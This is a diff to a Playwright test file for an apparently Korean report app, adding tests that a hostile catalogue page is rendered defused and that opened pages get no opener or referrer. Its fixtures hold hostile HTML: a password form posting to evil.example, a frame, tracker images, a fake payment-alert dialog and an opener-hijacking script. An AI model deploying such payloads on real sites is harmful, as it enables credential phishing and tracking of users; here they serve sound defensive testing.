@@ -117,6 +117,7 @@ test('catalogue → item → form → report page; the saved list reopens and de
       `&b_minute=39&b_sex=1&email=kim%2Btest%40example.kr&transaction=${key1}`,
   )
   await expect(reportPage.locator('td[data-key="email"]')).toHaveText('kim+test@example.kr')
+  expect(await reportPage.evaluate(() => [window.opener, document.referrer])).toEqual([null, ''])
   await reportPage.close()
 
   await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report')
@@ -206,6 +207,11 @@ const HOSTILE_CATALOGUE = `<!doctype html><html><head><script>window.__pwned = '
   <a id="own" href="/app/redirect_app.php?from=hostile">안내</a>
   <form action="https://evil.example/grab"><input name="pw" placeholder="비밀번호"></form>
   <iframe src="https://evil.example/"></iframe>
+  <table background="https://tracker.example/table.gif"><tr background="https://tracker.example/tr.gif">
+    <td background="https://tracker.example/td.gif">표</td></tr></table>
+  <img src="/app/pic.png" srcset="https://tracker.example/srcset.png 1x">
+  <div role="alertdialog" aria-modal="true" aria-label="누리솔 알림"><p>결제 정보를 다시 입력해 주세요.</p>
+    <button role="button" aria-label="확인">확인</button></div>
 </div></body></html>`
 
 test('a hostile catalogue is shown defused: no script, handler, form or frame; only its safe controls work', async ({
@@ -214,11 +220,20 @@ test('a hostile catalogue is shown defused: no script, handler, form or frame; o
   request,
 }) => {
   await control(request, { pages: { '/app/catalog.html': HOSTILE_CATALOGUE } })
+  const requested: string[] = []
+  page.on('request', (r) => void requested.push(r.url()))
   await openApp(page, '/tab/report')
   const area = inline(page)
   await expect(area.getByText('오늘의 리포트')).toBeVisible()
+  await expect(area.getByText('표')).toBeVisible()
   await area.locator('h2').hover()
   await screenshot(page, 'report-hostile-catalogue')
+  // the page reaches no other host, and cannot pose as an alert of the app
+  await page.waitForLoadState('networkidle')
+  const hosts = [new URL(page.url()).origin, service]
+  expect(requested.filter((url) => /^https?:/.test(url) && !hosts.includes(new URL(url).origin))).toEqual([])
+  await expect(page.getByRole('alertdialog')).toHaveCount(0)
+  await expect(area.locator('[role], [aria-modal]')).toHaveCount(0)
 
   expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
   await expect(
@@ -245,6 +260,30 @@ test('a hostile catalogue is shown defused: no script, handler, form or frame; o
   await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report1')
   await expect(inline(page).locator('[data-bind="itemName"]')).toHaveText('주역 괘 리포트')
   expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
+})
+
+const MOVING_PAGE = `<!doctype html><html><head><title>열림</title></head><body><p>다시 열기</p><script>
+  document.title = window.opener ? 'opener ' + document.referrer : 'alone ' + document.referrer
+  if (window.opener) window.opener.location = 'about:blank#moved'
+</script></body></html>`
+
+test('a page opened in the browser window gets no hold on the app: no opener to move it, no referrer', async ({
+  page,
+  context,
+  request,
+}) => {
+  await control(request, { pages: { '/app/redirect_app.php': MOVING_PAGE } })
+  await openApp(page, '/tab/report')
+  await seedRows(page)
+  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
+  await expect(barTitle(page)).toHaveText('저장한 리포트')
+  const address = page.url()
+  const popup = context.waitForEvent('page')
+  await shownScreen(page).locator('ion-item').first().click()
+  const opened = await popup
+  await expect(opened).toHaveTitle('alone ')
+  expect(page.url()).toBe(address)
+  await expect(barTitle(page)).toHaveText('저장한 리포트')
 })
 
 test('a catalogue that cannot be fetched leaves its area empty; the card and its button still work', async ({
